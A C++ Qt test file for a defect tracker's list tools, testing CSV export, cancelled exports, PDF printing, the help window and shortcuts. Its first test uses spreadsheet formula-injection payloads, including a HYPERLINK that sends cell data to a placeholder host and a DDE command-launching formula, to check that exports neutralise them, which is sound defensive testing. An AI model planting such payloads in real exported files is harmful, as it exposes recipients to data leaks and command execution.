void TestListOutput::formulaCellsAreWrittenAsText()
{
    QFETCH(bool, asShown);
    Seams seams;
    EngineProject p(QStringLiteral("sqlite"));
    // One summary for each first character that makes a cell a formula: equals, plus, minus, at,
    // tab and carriage return. The plain ones have such characters further in, or quotes, and must
    // be written unchanged either way.
    const QStringList formulas{"=HYPERLINK(\"http://x.example/?\"&B2,\"Details\")",
                               "+1+cmd|' /C calc'!A0",
                               "-2+3",
                               "@SUM(A1:A9)",
                               "\t=1+1",
                               "\r=1+1"};
    const QStringList plain{"a=b", "1-2", "Plain 'quoted'"};
    for (const QString& summary : formulas + plain)
        p.exec("insert into HV_DEFECT (DEFECT_SUMMARY_TXT) values (?)", {summary});
    auto w = shownMain(p);
    const QString file = QDir(p.dir()).filePath("list.csv");
    FileChooserSeam::queueAnswer(file);
    if (asShown)
        FileChooserSeam::queueFilter(ListOutput::kAsShownFilter);
    TestSupport::runAction(w->alMain, "actExport");
    // The record tells which filter was offered when the chooser opened. The first time it must be
    // the safe one, even in the run that then picks the other.
    QCOMPARE(FileChooserSeam::asked().last().selectedFilter, ListOutput::kSafeFilter);

    const QList<QStringList> rows = parseCsv(QString::fromUtf8(TestSupport::readFile(file).mid(3)));
    const qsizetype summaryColumn = rows.first().indexOf("Summary");
    QVERIFY(summaryColumn >= 0);
    QStringList written;
    for (qsizetype r = 1; r < rows.size(); ++r)
        written << rows[r][summaryColumn];
    QStringList expected = plain;
    for (const QString& f : formulas)
        expected << (asShown ? f : QLatin1Char('\'') + f);
    written.sort();
    expected.sort();
    QCOMPARE(written, expected);

    FileChooserSeam::queueAnswer(file);
    TestSupport::runAction(w->alMain, "actExport");
    // The second export offers what was picked in the first, so a user who wants exact cells need
    // not choose it again.
    QCOMPARE(FileChooserSeam::asked().last().selectedFilter,
             asShown ? ListOutput::kAsShownFilter : ListOutput::kSafeFilter);
    // A NUL before a formula, which no summary box takes.
    const QString nul = QString(QChar(0)) + QStringLiteral("=1");
    // The lengths are given because a NUL would end a C string early: the apostrophe, the NUL and
    // "=1" make four bytes. The character is tried here directly, since it cannot be entered
    // through the window.
    QCOMPARE(CsvExport::field(nul, CsvExport::Cells::Safe), QByteArray("'\0=1", 4));
    QCOMPARE(CsvExport::field(nul, CsvExport::Cells::AsShown), QByteArray("\0=1", 3));
    // The apostrophe goes inside the quotes, as part of the cell; before them it would break the
    // quoting that the comma needs.
    QCOMPARE(CsvExport::field("=a,b", CsvExport::Cells::Safe), QByteArray("\"'=a,b\""));
}

void TestListOutput::cancelledExportLeavesNoFile()
{
    Seams seams;
    EngineProject p(QStringLiteral("sqlite"));
    fill(p);
    auto dm = p.open();
    const QString file = QDir(p.dir()).filePath("list.csv");
    // An existing file with known content. Each way of failing below must leave it as it is.
    TestSupport::writeFile(file, "kept");
    TfrmHalvornMain w(nullptr, std::move(dm));
    w.show();
    ActionUpdater::updateAll();
    const Dataset& l = *list(w);
    QList<CsvExport::Column> columns{{&l.fieldByName("DEFECT_SUMMARY_TXT"), "Summary"}};
    // The progress callback returns false to stop. It agrees while nothing has been written and
    // refuses at the first report after that, so the export ends part way and reports false.
    QVERIFY(!CsvExport::write(l, columns, file, [](int done, int) { return done == 0; }));
    QCOMPARE(TestSupport::readFile(file), QByteArray("kept"));
    // Looks for hidden files as well, because a partly written export would be under a temporary
    // name beside the target.
    QCOMPARE(QDir(p.dir()).entryList({"list.csv*", ".halvorn-*"}, QDir::Files | QDir::Hidden),
             QStringList{"list.csv"});
    // A folder that cannot be written to: a clear error, nothing written.
    QVERIFY_THROWS_EXCEPTION(DatabaseError,
                             CsvExport::write(l, columns, QDir(p.dir()).filePath("no/such/dir.csv")));
    // Chooser cancelled: nothing happens.
    w.alMain->action("actExport")->execute();
    QCOMPARE(TestSupport::readFile(file), QByteArray("kept"));

    // A long list shows its progress; Cancel there leaves the file as it was and says so.
    p.exec("insert into HV_DEFECT (DEFECT_SUMMARY_TXT) with recursive n(i) as (select 1 union all select "
           "i + 1 from n where i < 20000) select 'row ' || i from n");
    w.alMain->action("actRefresh")->execute();
    // The rest of the list is read behind its first screen.
    QTRY_VERIFY_WITH_TIMEOUT(list(w)->complete(), 20000);
    // 20,000 generated rows and the demo's eight. The export has to be long enough for its
    // progress window to appear.
    QVERIFY(list(w)->recordCount() > 20000);
    bool cancelled = false;
    // Queued now but run when the export next lets events through, at which time its progress
    // window exists. If the window were not there, the flag would stay false and the check after
    // the export would fail.
    QTimer::singleShot(0, &w, [&] {
        if (auto* progress = w.findChild<QProgressDialog*>("dlgExportProgress")) {
            progress->cancel();
            cancelled = true;
        }
    });
    FileChooserSeam::queueAnswer(file);
    w.alMain->action("actExport")->execute();
    QVERIFY(cancelled);
    QCOMPARE(TestSupport::readFile(file), QByteArray("kept"));
    QCOMPARE(QDir(p.dir()).entryList({"list.csv*", ".halvorn-*"}, QDir::Files | QDir::Hidden),
             QStringList{"list.csv"});
    QCOMPARE(w.sbrMain->currentMessage(), QStringLiteral("Export cancelled"));
    // The progress window must be gone altogether, not just hidden, or one would pile up under the
    // main window with each export.
    QVERIFY(!w.findChild<QProgressDialog*>());
    QVERIFY(MessageDlgSeam::shown().isEmpty());
}

void TestListOutput::printsLongListToPdf()
{
    Seams seams;
    EngineProject p(QStringLiteral("sqlite"));
    fill(p);
    for (int i = 0; i < 200; ++i)
        p.exec(
            "insert into HV_DEFECT (DEFECT_SUMMARY_TXT, CREATE_DATETIME) values (?, '2026-04-01 10:00:00')",
            {QStringLiteral("Generated defect %1").arg(i, 3, 10, QLatin1Char('0'))});
    auto w = shownMain(p);
    TclsDefectQuery q; // the whole list, sorted
    // Sorted by summary so that the pages are predictable: the "100%" row is on the first page and
    // the generated ones run in order of their padded numbers.
    q.SortKeys = {{"DEFECT_SUMMARY_TXT", false}};
    w->ApplyQuery(q);
    const QString pdf = QDir(p.dir()).filePath("list.pdf");
    // Starts as portrait so that the landscape check can pass only if the hook has run and read
    // the printer's own setting.
    QPageLayout::Orientation orientation = QPageLayout::Portrait;
    // Stands in for the preview: it is given the printer and the painting function and sends the
    // pages to a file. It captures local variables by reference, which is fine as it runs within
    // the key click below.
    PrintPreviewSeam::queueAnswer([&](QPrinter& printer, const PaintPages& paint) {
        orientation = printer.pageLayout().orientation();
        printer.setOutputFormat(QPrinter::PdfFormat);
        printer.setOutputFileName(pdf);
        paint(printer);
    });
    QTest::keyClick(w.get(), Qt::Key_P, Qt::ControlModifier);
    QCOMPARE(PrintPreviewSeam::shown(), 1);
    QCOMPARE(orientation, QPageLayout::Landscape);
    // The first page by itself, to check where the sorted list starts, besides the text of the
    // whole file.
    const QString info = pdfText(pdf, {"-f", "1", "-l", "1"});
    const QString text = pdfText(pdf);
    const auto total = QRegularExpression("Page 1 of (\\d+)").match(text);
    QVERIFY2(total.hasMatch(), qPrintable(text.left(500)));
    const int pages = total.captured(1).toInt();
    QVERIFY(pages > 3);
    // pdftotext ends each page with a form feed, so counting them gives the real number of pages,
    // to compare with the number printed in "Page 1 of N".
    QCOMPARE(text.count(QLatin1Char('\f')), pages);
    // Every page has its heading, the criteria, the titles and its number.
    const QStringList pageTexts = text.split(QLatin1Char('\f'), Qt::SkipEmptyParts);
    QCOMPARE(pageTexts.size(), pages);
    for (int i = 0; i < pages; ++i) {
        const QString& page = pageTexts[i];
        // Titled with the project's name, dated as the list shows its dates.
        QVERIFY2(page.trimmed().startsWith(w->dataModule()->ProjectName() + "\n") &&
                     !page.contains(w->windowTitle()),
                 qPrintable(page.left(200)));
        QVERIFY2(page.contains(QDate::currentDate().toString("MM/dd/yyyy")), qPrintable(page.left(200)));
        QVERIFY(page.contains("Criteria: sorted by Summary"));
        QVERIFY(page.contains("Defect ID") && page.contains("Summary"));
        QVERIFY(page.contains(QStringLiteral("Page %1 of %2").arg(i + 1).arg(pages)));
    }
    QVERIFY(info.contains("100% of 50_000 rows -- lost"));
    // The last of the 200 rows, numbered from 000. Its presence shows that printing did not stop
    // early.
    QVERIFY(text.contains("Generated defect 199"));
    QVERIFY(MessageDlgSeam::shown().isEmpty());
}

// What the page's font lacks comes from a font that the PDF file can hold: drawn, and in the file's text.
void TestListOutput::printsEveryCharacterShown()
{
    Seams seams;
    EngineProject p(QStringLiteral("sqlite"));
    const QString summary = QString::fromUtf8("star ⭐ done ✅ not ❌ watch ⌚ sum ∑ arrow →");
    p.exec("insert into HV_DEFECT (DEFECT_SUMMARY_TXT) values (?)", {summary});
    auto w = shownMain(p);
    const QString pdf = QDir(p.dir()).filePath("list.pdf");
    PrintPreviewSeam::queueAnswer([&](QPrinter& printer, const PaintPages& paint) {
        printer.setOutputFormat(QPrinter::PdfFormat);
        printer.setOutputFileName(pdf);
        paint(printer);
    });
    QTest::keyClick(w.get(), Qt::Key_P, Qt::ControlModifier);
    const QString text = pdfText(pdf);
    // The whole summary must be found as one piece. A symbol that was left out, or drawn without
    // its text in the file, would break the match.
    QVERIFY2(text.contains(summary), qPrintable(text));
}

// Save as PDF in the preview replaces an existing file only with a complete one, and says when it cannot
// write at all.
void TestListOutput::savesPdfInOneStep()
{
    Seams seams;
    EngineProject p(QStringLiteral("sqlite"));
    fill(p);
    auto w = shownMain(p);
    const QString pdf = QDir(p.dir()).filePath("list.pdf");
    TestSupport::writeFile(pdf, "an older list");
    // Goes through runGuarded as a handler of the program does, so that a failure to write ends as
    // a message box and not as an exception that leaves the test.
    const auto saveAsPdf = [](QPrinter& printer, const PaintPages& paint) {
        runGuarded([&] { savePrintAsPdf(nullptr, printer, paint); });
    };
    // Two answers are needed: the preview's hook, which calls the save, and the file that the save
    // then asks for. Both are queued before the key is pressed.
    FileChooserSeam::queueAnswer(pdf);
    PrintPreviewSeam::queueAnswer(saveAsPdf);
    QTest::keyClick(w.get(), Qt::Key_P, Qt::ControlModifier);
    QVERIFY2(MessageDlgSeam::shown().isEmpty(), qPrintable(MessageDlgSeam::shown().value(0).text));
    QVERIFY(TestSupport::readFile(pdf).startsWith("%PDF"));
    QVERIFY(pdfText(pdf).contains("Defect ID"));
    // Writing aside and replacing at the end must not leave its temporary file in the folder.
    QCOMPARE(TestSupport::temporaries(p.dir()), QStringList());

    // The folder does not exist, so writing fails from the start. One message has to name the
    // path, and no file may appear.
    const QString nowhere = QDir(p.dir()).filePath("no such folder/list.pdf");
    FileChooserSeam::queueAnswer(nowhere);
    PrintPreviewSeam::queueAnswer(saveAsPdf);
    QTest::keyClick(w.get(), Qt::Key_P, Qt::ControlModifier);
    QCOMPARE(MessageDlgSeam::shown().size(), 1);
    QVERIFY2(MessageDlgSeam::shown()[0].text.contains("no such folder"),
             qPrintable(MessageDlgSeam::shown()[0].text));
    QVERIFY(!QFileInfo::exists(nowhere));
}

void TestListOutput::helpWindow()
{
    Seams seams;
    EngineProject p(QStringLiteral("sqlite"));
    auto w = shownMain(p);
    // Set on the hook's last line. A failed check inside the hook returns early and leaves it
    // false, so the test also stops after the dialog has closed.
    bool checked = false;
    ModalHooks::push([&](Form& f) {
        auto& help = dynamic_cast<TfrmHVHelp&>(f);
        QCOMPARE(help.objectName(), QStringLiteral("frmHVHelp"));
        // The table lists each action's real keys.
        QMultiMap<QString, QString> table;
        // The table has rows for other windows too, so only those of the main window are kept. The
        // columns are the window, the keys and the action's text.
        for (int r = 0; r < help.tblShortcuts->rowCount(); ++r)
            if (help.tblShortcuts->item(r, 0)->text() == "Main window")
                table.insert(help.tblShortcuts->item(r, 2)->text(), help.tblShortcuts->item(r, 1)->text());
        // A multi-map because one action can have several shortcuts, each of which must be in the
        // table. The check goes one way: a key in use must be listed, while extra lines in the
        // table are not looked for.
        QMultiMap<QString, QString> real;
        for (const Action* a : w->alMain->actions())
            for (const QKeySequence& k : a->shortcuts())
                real.insert(a->text(), k.toString(QKeySequence::NativeText));
        for (auto it = real.cbegin(); it != real.cend(); ++it)
            QVERIFY2(table.contains(it.key(), it.value()), qPrintable(it.key()));
        QCOMPARE(real.value("Find"), QStringLiteral("Ctrl+F"));
        QCOMPARE(real.value("Exit"), QStringLiteral("Ctrl+Q"));
        const QString about = help.lblAbout->text();
        QVERIFY(about.contains(TfrmHVHelp::ProgramVersion()));
        QVERIFY(about.contains(QString::fromLatin1(qVersion())));
        QVERIFY(about.contains("SQLite " + SqlEngine::sqliteVersion()));
        // The label holds HTML, so the path is compared in its escaped form; a path with an
        // ampersand would not match otherwise.
        QVERIFY(about.contains(p.location().toHtmlEscaped()));
        QVERIFY(help.memGuide->toPlainText().contains("named query"));
        checked = true;
    });
    QTest::keyClick(w.get(), Qt::Key_F1);
    QVERIFY(checked);
    QCOMPARE(ModalHooks::pending(), 0);
    // Tool tips name the keys.
    QCOMPARE(w->btnFind->toolTip(), QStringLiteral("Find (Ctrl+F)"));
    QCOMPARE(w->btnOptions->toolTip(), QStringLiteral("Help (F1)"));
    QCOMPARE(w->btnOpen->toolTip(), QStringLiteral("Open (Enter)"));
}

void TestListOutput::listKeys()
{
    Seams seams;
    EngineProject p(QStringLiteral("sqlite"));
    const Demo d = fill(p);
    auto w = shownMain(p);
    QStringList opened;
    // One hook is used up by one dialog, so it is pushed again before each opening. It notes which
    // defect the form was opened for, and -1 stands for a new one.
    const auto editor = [&](Form& f) {
        opened << QString::number(dynamic_cast<TfrmHVDefect&>(f).DefectId());
    };
    ModalHooks::push(editor);
    QTest::keyClick(w.get(), Qt::Key_N, Qt::ControlModifier);
    ModalHooks::push(editor);
    // Moves the current row first, as Enter opens the current defect.
    list(*w)->locate("HV_DEFECT_ID", d.ids.value("apple pie"));
    QTest::keyClick(w->dbgDefects, Qt::Key_Return);
    ModalHooks::push(editor);
    // The second row, counted from zero, so not the row that a careless default would open. The id
    // is later read from the dataset at the same index.
    const QModelIndex cell = w->dbgDefects->model()->index(1, 1);
    const QPoint at = w->dbgDefects->visualRect(cell).center();
    // A single click comes before the double click and must not open anything: there is one hook
    // left, and it is meant for the double click.
    QTest::mouseClick(w->dbgDefects->viewport(), Qt::LeftButton, {}, at);
    QTest::mouseDClick(w->dbgDefects->viewport(), Qt::LeftButton, {}, at);
    QCOMPARE(ModalHooks::pending(), 0);
    QCOMPARE(
        opened,
        (QStringList{"-1", QString::number(d.ids.value("apple pie")),
                     QString::number(list(*w)->valueAt(1, list(*w)->fieldByName("HV_DEFECT_ID")).toInt())}));
    // F5 shows another copy's rows.
    w->activateWindow();
    QVERIFY(QTest::qWaitForWindowActive(w.get()));
    p.exec("insert into HV_DEFECT (DEFECT_SUMMARY_TXT) values ('from another copy')");
    QTest::keyClick(w.get(), Qt::Key_F5);
    QVERIFY(column(*w, "DEFECT_SUMMARY_TXT").contains("from another copy"));
    QTest::keyClick(w.get(), Qt::Key_Q, Qt::ControlModifier);
    // Ctrl+Q closes the window but the object still belongs to the test, so it can be asked
    // whether it is visible.
    QVERIFY(!w->isVisible());
    QVERIFY(MessageDlgSeam::shown().isEmpty());
}

// Registers the three classes for the test program. They are declared in a source file and use
// Q_OBJECT, so the moc output for that file has to be included at its end, after the class
// definitions it refers to.
HV_TEST_CLASS(TestFindBar);
HV_TEST_CLASS(TestListQuery);
HV_TEST_CLASS(TestListOutput);

#include "tst_listtools.moc"
